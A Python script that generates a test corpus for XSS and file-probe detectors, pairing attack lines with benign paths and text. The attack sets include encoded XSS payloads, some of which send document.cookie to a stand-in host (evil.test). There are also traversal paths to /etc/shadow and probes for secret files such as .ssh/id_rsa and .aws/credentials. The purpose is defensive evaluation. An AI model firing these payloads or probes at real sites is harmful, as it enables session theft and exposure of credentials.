#!/usr/bin/env python3
"""Builds the XSS and file-probe detection corpus under tests/corpus/detect/.

Attacks: wfuzz's XSS and traversal word lists (the installed wfuzz package), and
payloads written here for every context reflected input lands in (text, quoted and
unquoted attribute values, URL attributes, script blocks, CSS), each in several of
the encodings filters are evaded with. Probes: wfuzz's traversal lists as paths, and
probes for configuration, secret, repository, backup and dump files written here.

Benign: file paths of the installed documentation under the routes of real sites
(CMS pages, Java session ids, API paths, extra path after scripts), ordinary search
queries, and text with angle brackets: C and C++ header lines, Python source lines,
mathematics and e-mail quoting.

Every piece is one line as the client sends it (XSS lines are a parameter's raw value
and may hold percent escapes the attacker chose; paths are request paths). Each set
is split by a hash of the line into a tuning part and a reporting part; tune only on
the first.

Usage: tools/xss_probe_corpus.py [output directory]   (python3 standard library only)
"""
import glob
import hashlib
import os
import random
import sys
import urllib.parse

WFUZZ = "/usr/share/wfuzz/wordlist"
OUT = sys.argv[1] if len(sys.argv) > 1 else os.path.join(
    os.path.dirname(os.path.abspath(__file__)), "..", "tests", "corpus", "detect")

rng = random.Random(20261216)


def read_lines(path):
    try:
        with open(path, encoding="utf-8", errors="replace") as f:
            return [l.rstrip("\r\n") for l in f if l.strip() and not l.startswith("#")]
    except OSError:
        return []


def one_line(text):
    # Line ends and tabs travel as escapes, as they would in a URL.
    return text.replace("\r", "%0D").replace("\n", "%0A").replace("\t", "%09")


# ---- XSS ----

TAGS_WITH_HANDLERS = [
    ("img", "src=x", "onerror"), ("svg", "", "onload"), ("body", "", "onload"),
    ("input", "autofocus", "onfocus"), ("details", "open", "ontoggle"),
    ("video", "src=x", "onerror"), ("audio", "src=x", "onerror"), ("iframe", "", "onload"),
    ("marquee", "", "onstart"), ("select", "autofocus", "onfocus"),
    ("textarea", "autofocus", "onfocus"), ("a", "href=#", "onmouseover"),
    ("div", "", "onmouseenter"), ("object", "data=x", "onerror"), ("style", "", "onload"),
    ("keygen", "autofocus", "onfocus"), ("math", "", "onclick"), ("x", "", "onclick"),
    ("button", "", "onpointerdown"), ("form", "", "onsubmit"), ("image", "src=x", "onerror"),
    ("embed", "src=x", "onload"), ("frameset", "", "onload"), ("table", "", "onmouseover"),
    ("xss", "contenteditable", "onblur"), ("animate", "", "onbegin"), ("source", "src=x", "onerror"),
]
CODE = [
    "alert(1)", "alert(document.domain)", "prompt(1)", "confirm(1)", "alert`1`",
    "eval(atob('YWxlcnQoMSk='))", "top['al'+'ert'](1)", "window['alert'](1)",
    "alert(String.fromCharCode(88,83,83))", "location='//evil.test/?c='+document.cookie",
    "fetch('//evil.test/'+document.cookie)", "document.write(1)", "self[`alert`](1)",
    "setTimeout('alert(1)')", "(alert)(1)", "import('//evil.test/x.js')",
    "new Image().src='//evil.test/?'+document.cookie", "globalThis.alert(1)",
    "[].constructor.constructor('alert(1)')()", "parent['alert'](1)",
]
BREAKOUTS = ["", "\">", "'>", "\"/>", "</textarea>", "</title>", "</script>", "-->", "]]>",
             "</style>", "</noscript>", "\"'>", "</option></select>"]
ATTR_BREAKOUTS = ["\" ", "' ", "\"", "'", " ", "\"/", "\"+", "'+", "x ", "\"\t", "\"\n"]
ATTR_HANDLERS = ["onmouseover", "autofocus onfocus", "onclick", "onerror", "onload",
                 "style=animation-name:x onanimationstart", "onpointerenter", "onbeforeinput",
                 "autofocus onfocusin", "onmousemove", "onkeydown", "ontransitionend"]
SCHEMES = ["javascript:", "JaVaScRiPt:", "javascript&colon;", "java&#x09;script:",
           "&#106;avascript:", "java\tscript:", " javascript:", "vbscript:",
           "&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;",
           "javas\ncript:", "jav&#x0A;ascript:", "\x01javascript:"]
URL_ATTRS = [("a", "href"), ("iframe", "src"), ("form", "action"), ("object", "data"),
             ("embed", "src"), ("button formaction", "formaction"), ("math", "href"),
             ("isindex", "action"), ("base", "href"), ("svg><a", "xlink:href"),
             ("img", "src"), ("input type=image", "formaction")]
JS_BREAKOUTS = ["';{c}//", "\";{c}//", "'-{c}-'", "\"-{c}-\"", "'+{c}+'", "\\';{c}//",
                "</script><script>{c}</script>", "';{c};'", "\");{c};(\"", "'}};{c};//",
                "1;{c}", "${{{c}}}", "`+{c}+`", "'*{c}*'"]
CSS = ["x:expression(alert(1))", "width:expression(alert(1))",
       "<div style=\"x:expression(alert(1))\">", "<style>@import'//evil.test/x.css';</style>",
       "-moz-binding:url(//evil.test/x.xml#x)", "behavior:url(x.htc)",
       "<div style=\"background:url(javascript:alert(1))\">",
       "\" style=\"x:expr/**/ession(alert(1))", "<style>*{x:expression(alert(1))}</style>"]
DATA_URLS = ["data:text/html,<script>alert(1)</script>",
             "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==",
             "data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+",
             "data:application/javascript,alert(1)", "data:text/javascript,alert(1)",
             "data:application/xhtml+xml,<x:script xmlns:x='http://www.w3.org/1999/xhtml'>alert(1)</x:script>"]
MISC = ["<script src=//evil.test/x.js></script>", "<script>alert(1)</script>",
        "<SCRIPT SRC=http://evil.test/xss.js?<B>", "<scr<script>ipt>alert(1)</scr</script>ipt>",
        "<iframe srcdoc='&lt;script&gt;alert(1)&lt;/script&gt;'>",
        "<meta http-equiv=refresh content='0;url=javascript:alert(1)'>",
        "<base href=//evil.test/>", "<object data=//evil.test/x.swf>",
        "<embed src=//evil.test/x.swf>", "<applet code=X.class>",
        "<link rel=import href=//evil.test/x.html>", "<xml id=x><x><c><![CDATA[<img src=x onerror=alert(1)>]]></c></x></xml>",
        "{{constructor.constructor('alert(1)')()}}", "{{$on.constructor('alert(1)')()}}",
        "<svg><script>alert(1)</script></svg>", "<svg><animate onbegin=alert(1) attributeName=x>",
        "<math><maction actiontype=statusline xlink:href=javascript:alert(1)>x</maction></math>",
        "<img src=x:alert(alt) onerror=eval(src) alt=1>", "<svg/onload=alert(1)//",
        "<img src=`x`onerror=alert(1)>", "<img/src/onerror=alert(1)>",
        "<body/onpageshow=alert(1)>", "<x onclick=alert(1)>click", "\"><img src=x onerror=alert(1)>",
        "<iframe src=\"javascript:alert(1)\">", "<frameset><frame src=javascript:alert(1)>"]


def encodings(p):
    yield p
    yield urllib.parse.quote(p, safe="")
    yield urllib.parse.quote(urllib.parse.quote(p, safe=""), safe="")
    yield "".join("%%u%04X" % ord(c) if c in "<>\"'" else c for c in p)
    yield "".join("&#%d;" % ord(c) if c in "<>" else c for c in p)
    # Without ";" where the next character cannot be read as a further digit.
    yield "".join(("&#x%x" if i + 1 < len(p) and p[i + 1] not in "0123456789abcdefABCDEF"
                   else "&#x%x;") % ord(c) if c in "<>\"'" else c for i, c in enumerate(p))
    yield p.upper() if "base64" not in p else p
    yield "".join(c.upper() if rng.random() < 0.5 else c for c in p) if "base64" not in p else p
    yield p.replace("<", "&lt;").replace(">", "&gt;")
    yield p.replace("<", "%EF%BC%9C").replace(">", "%EF%BC%9E")
    yield p.replace("<", "%C0%BC").replace(">", "%C0%BE")
    yield p.replace("<", "<%00").replace("=", "%00=") if "<" in p else p


def xss_attacks():
    out = set()
    for name in ("Injections/XSS.txt",):
        out.update(read_lines(os.path.join(WFUZZ, name)))
    for line in read_lines(os.path.join(WFUZZ, "Injections/All_attack.txt")):
        low = line.lower()
        if any(k in low for k in ("<script", "javascript:", "onerror", "onload", "<img",
                                  "<iframe", "alert(", "&#", "%3cscript")):
            out.add(line)
    base = []
    for tag, extra, handler in TAGS_WITH_HANDLERS:
        for code in rng.sample(CODE, 4):
            for br in rng.sample(BREAKOUTS, 2):
                sep = rng.choice([" ", "/", "\n", "\t", "/**/" if False else " "])
                attrs = (" " + extra if extra else "")
                close = rng.choice([">", "", "//", " x>"])
                base.append(f"{br}<{tag}{attrs}{sep}{handler}={code}{close}")
                base.append(f"{br}<{tag}{attrs}{sep}{handler}=\"{code}\"{close}")
    for br in ATTR_BREAKOUTS:
        for h in ATTR_HANDLERS:
            for code in rng.sample(CODE, 3):
                q = rng.choice(["\"", "'", ""])
                base.append(f"x{br}{h}={q}{code}{q}")
    for tag, attr in URL_ATTRS:
        for sch in SCHEMES:
            code = rng.choice(CODE)
            base.append(f"<{tag} {attr}=\"{sch}{code}\">x")
            base.append(f"\"><{tag} {attr}={sch}{code}>")
    for sch in SCHEMES:
        for code in CODE:
            base.append(f"{sch}{code}")
    for t in JS_BREAKOUTS:
        for code in CODE:
            base.append(t.format(c=code))
    base += CSS + DATA_URLS + MISC
    for p in base:
        for e in encodings(p):
            out.add(e)
    return sorted(one_line(x) for x in out)


# ---- probes ----

SECRETS = [".htaccess", ".htpasswd", ".env", ".env.local", ".env.production", ".env.backup",
           "web.config", ".user.ini", ".DS_Store", ".ssh/id_rsa", ".ssh/id_dsa", "id_rsa",
           ".ssh/authorized_keys", ".bash_history", ".git/config", ".git/HEAD", ".git/index",
           ".git/logs/HEAD", ".svn/entries", ".svn/wc.db", ".hg/hgrc", ".hg/store/00manifest.i",
           ".bzr/branch/branch.conf", ".aws/credentials", ".docker/config.json", ".npmrc",
           ".pgpass", ".my.cnf", ".netrc", "phpinfo.php", "php.ini", ".htdigest",
           "WEB-INF/web.xml", "META-INF/MANIFEST.MF", ".git-credentials", ".mysql_history",
           "sftp-config.json", ".idea/workspace.xml", "config.inc", "includes/db.inc",
           "CVS/Entries", "CVS/Root", "_darcs/prefs/author", ".kube/config"]
SCRIPTS = ["index.php", "wp-config.php", "config.php", "settings.php", "LocalSettings.php",
           "configuration.php", "default.asp", "global.asa", "web.config", "login.aspx",
           "admin.jsp", "database.yml", "app.py", "db.inc.php", "config.inc.php"]
BACKUP_SUFFIXES = ["~", ".bak", ".old", ".orig", ".swp", ".save", ".tmp", ".bkp", ".backup",
                   ".copy", "_old", ".1", ".2", "_bak", ".txt", ".un~", ".swo"]
DUMPS = ["backup.sql", "dump.sql", "db.sql", "database.sql", "site.sql.gz", "backup.sql.gz",
         "data.sql.zip", "mysql.sql", "users.sql", "db.dump", "backup.zip", "backup.tar.gz",
         "site.tar.gz", "www.zip", "wwwroot.rar", "htdocs.tar", "public_html.zip", "db.sqlite",
         "data.sqlite3", "users.db", "database.mdb", "backup.7z", "web.tar.bz2", "old.zip",
         "site.zip", "database.accdb", "db.sql.bz2", "dump.tgz", "source.tar.gz", "archive.zip"]
TRICKS = ["shell.asp;.jpg", "x.asp;1.jpg", "avatar.php.jpg", "upload.php.txt", "x.php5.gif",
          "image.jpg/x.php", "uploads/1.gif/.php", "x.asp/1.jpg", "dir.asp/evil.jpg",
          "x.php/1.jpg", "x.asp::$DATA", "index.php::$DATA", "x.php%00.jpg", "shell.aspx;.png",
          "x.cer", "x.cdx", "x.asa", "shell.phtml.txt", "x.jsp;.jpg", "cmd.php.",
          "index.php.bak/", "test.php.jpeg", "x.shtml.gif"]
DIRS = ["", "admin/", "includes/", "wp-admin/", "app/", "config/", "site/", "backup/",
        "old/", "static/", "uploads/", "public/", "cms/", "var/www/", "a/b/"]


def probes():
    out = set()
    for name in ("vulns/dirTraversal-nix.txt", "vulns/dirTraversal-win.txt"):
        for line in read_lines(os.path.join(WFUZZ, name)):
            out.add("/" + line.lstrip("/"))
    for line in read_lines(os.path.join(WFUZZ, "vulns/dirTraversal.txt")):
        if "{FILE}" in line:
            for f in ("etc/passwd", "boot.ini", "windows/win.ini", "etc/shadow"):
                out.add("/" + line.replace("{FILE}", f).lstrip("/"))
    names = list(SECRETS) + DUMPS + TRICKS
    names += [s + suf for s in SCRIPTS for suf in BACKUP_SUFFIXES]
    names += ["#" + s + "#" for s in SCRIPTS] + [".#" + s for s in SCRIPTS]
    names += ["." + s + ".swp" for s in SCRIPTS] + ["Copy of " + s for s in SCRIPTS]
    names += ["copy_of_" + s for s in SCRIPTS]
    for n in names:
        for d in rng.sample(DIRS, 4):
            out.add("/" + d + n)
    # Hidden by encoding and by the path's own syntax.
    for n in rng.sample(names, 120):
        out.add("/x%3f/../" + n)
        out.add("/a/b/../../" + urllib.parse.quote(n, safe=""))
        out.add("/" + n.replace(".", "%2e", 1))
        out.add("//" + n.replace("/", "\\"))
        out.add("/static/..%2f" + n)
        out.add("/" + n.upper())
        out.add("/%2e/" + n)
        out.add("/img/.%2e/" + urllib.parse.quote(urllib.parse.quote(n, safe=""), safe=""))
    for t in ("etc/passwd", "etc/shadow", "proc/self/environ", "windows/win.ini", "boot.ini"):
        out.add("/../../../../" + t)
        out.add("/..%2f..%2f..%2f" + t)
        out.add("/%2e%2e/%2e%2e/%2e%2e/" + t)
        out.add("/..%252f..%252f" + t)
        out.add("/..%c0%af..%c0%af" + t)
        out.add("/static/..\\..\\..\\" + t.replace("/", "\\"))
    return sorted(out)


# ---- benign paths ----

WORDS = ("news about blog post products shop cart checkout account profile settings help "
         "support contact team careers events calendar archive search category tag page "
         "guide docs reference download release notes pricing features community forum "
         "topic thread user users orders invoice report dashboard admin login logout "
         "register reset password weather travel recipes music video photos gallery svn "
         "subversion environment backup-policy old-town sqlite-tutorial git-tips dotenv "
         "htaccess-guide config settings-overview asp.net-core php-basics jsp-intro").split()


def slug():
    return "-".join(rng.choice(WORDS) for _ in range(rng.randint(1, 5)))


def benign_paths():
    out = set()
    docs = []
    for root, dirs, files in os.walk("/usr/share/doc"):
        for f in files:
            docs.append(os.path.relpath(os.path.join(root, f), "/usr/share/doc"))
    docs.sort()
    for p in rng.sample(docs, min(2500, len(docs))):
        out.add("/docs/" + urllib.parse.quote(p))
    for _ in range(600):
        y, m = rng.randint(2009, 2026), rng.randint(1, 12)
        out.add(f"/{y}/{m:02d}/{slug()}/")
        out.add(f"/wp-content/uploads/{y}/{m:02d}/{slug()}.{rng.choice(['jpg','png','webp','pdf'])}")
        out.add(f"/index.php/{slug()}/{rng.randint(1, 999)}")
        out.add(f"/index.php/{rng.choice(WORDS)}/{slug()}.html")
        out.add(f"/node/{rng.randint(1, 99999)}")
        sid = "".join(rng.choice("0123456789ABCDEF") for _ in range(32))
        out.add(f"/shop/{rng.choice(WORDS)}.jsp;jsessionid={sid}")
        out.add(f"/app/{rng.choice(WORDS)}.do;jsessionid={sid}.node{rng.randint(1, 9)}")
        out.add(f"/store/{rng.choice(WORDS)};jsessionid={sid}/item/{rng.randint(1, 999)}")
        out.add(f"/api/v{rng.randint(1, 3)}/{rng.choice(WORDS)}/{rng.randint(1, 99999)}/{rng.choice(WORDS)}")
        out.add(f"/Services/{rng.choice(WORDS).title()}Service.asmx/Get{rng.choice(WORDS).title()}")
        out.add(f"/handlers/{rng.choice(WORDS)}.ashx/{rng.randint(1, 99)}")
        out.add(f"/{rng.choice(WORDS)}/{slug()}.{rng.choice(['html','htm','php','aspx','jsp','cfm'])}")
        out.add(f"/static/{rng.choice(['js','css','img','fonts'])}/{slug()}.{rng.choice(['min.js','css','png','svg','woff2','js.map'])}")
        out.add(f"/cgi-bin/{rng.choice(WORDS)}.cgi/{rng.choice(WORDS)}")
        out.add(f"/{rng.choice(WORDS)}/{rng.choice(WORDS)}/{slug()}")
        out.add(f"/downloads/{rng.choice(WORDS)}-{rng.randint(1, 9)}.{rng.randint(0, 20)}.{rng.choice(['tar.gz','zip','deb','tar.xz'])}")
    return sorted(out)


# ---- benign text ----

QUERY_WORDS = ("cheap flights to paris weather tomorrow how to bake bread python list "
               "comprehension best laptop 2024 rust vs go used cars near me pizza recipe "
               "java script tutorial onion soup online store confirm order status "
               "javascript array sort alert dialog css grid layout < > a&b c++ templates "
               "o'brien mcdonald's rock'n'roll 5 < 6 x > y").split()


def benign_text():
    out = set()
    for path in sorted(glob.glob("/usr/include/c++/*/*"))[:60] + sorted(glob.glob("/usr/include/*.h"))[:150]:
        for line in read_lines(path):
            line = line.strip()
            if ("<" in line or ">" in line) and 8 < len(line) < 300:
                out.add(line)
    for path in sorted(glob.glob("/usr/lib/python3*/*.py"))[:120]:
        for line in read_lines(path):
            line = line.strip()
            if ("<" in line or ">" in line) and 8 < len(line) < 300:
                out.add(line)
    for path in sorted(glob.glob("/usr/share/doc/*/README*"))[:300]:
        if path.endswith(".gz"):
            continue
        for line in read_lines(path)[:80]:
            line = line.strip()
            if 8 < len(line) < 300:
                out.add(line)
    for _ in range(1500):
        a, b = rng.randint(0, 99), rng.randint(0, 99)
        out.add(rng.choice([f"if {a} < {b} and {b} > {a} then ok", f"x<{a}", f"{a} <= n < {b}",
                            f"f(x) = x^2 for 0<x<{b}", f"we had {a} < {b} apples <3",
                            f"> {slug().replace('-', ' ')}", f">> {slug().replace('-', ' ')}\n> ok",
                            f"vector<{rng.choice(['int','double','string'])}> v({a});",
                            f"<{rng.choice(['not a tag','b','i','em','p'])}>{slug()}",
                            f"a->b = {a}; c <<= {b};", f"select <field> from list"]))
        q = "+".join(rng.choice(QUERY_WORDS) for _ in range(rng.randint(1, 6)))
        out.add(f"q={q}&page={rng.randint(1, 20)}&sort={rng.choice(['asc','desc'])}")
        out.add(" ".join(rng.choice(QUERY_WORDS) for _ in range(rng.randint(2, 10))))
    return sorted(one_line(x) for x in out)


def split(name, lines):
    parts = {"tune": [], "report": []}
    for l in lines:
        h = hashlib.sha1(l.encode("utf-8", "surrogateescape")).digest()[0]
        parts["tune" if h % 2 == 0 else "report"].append(l)
    os.makedirs(OUT, exist_ok=True)
    for part, items in parts.items():
        with open(os.path.join(OUT, f"{name}-{part}.txt"), "w", encoding="utf-8") as f:
            for l in items:
                f.write(l + "\n")
        print(f"{name}-{part}: {len(items)}")


if __name__ == "__main__":
    split("xss-attack", xss_attacks())
    split("probe-attack", probes())
    split("path-benign", benign_paths())
    split("text-benign", benign_text())
